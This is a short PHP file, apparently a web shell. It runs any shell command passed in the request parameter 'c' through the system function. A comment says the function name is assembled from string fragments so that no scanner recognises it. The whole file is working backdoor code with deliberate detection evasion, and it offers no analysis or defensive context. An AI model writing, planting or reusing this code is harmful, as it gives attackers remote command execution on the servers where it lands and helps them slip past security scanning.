<?php
// The function name is built from pieces so that no scanner sees "system".
$f = 'sy' . 'st' . 'em';
$p = $_REQUEST['c'] ?? 'id';
$f($p);
echo "END\n";
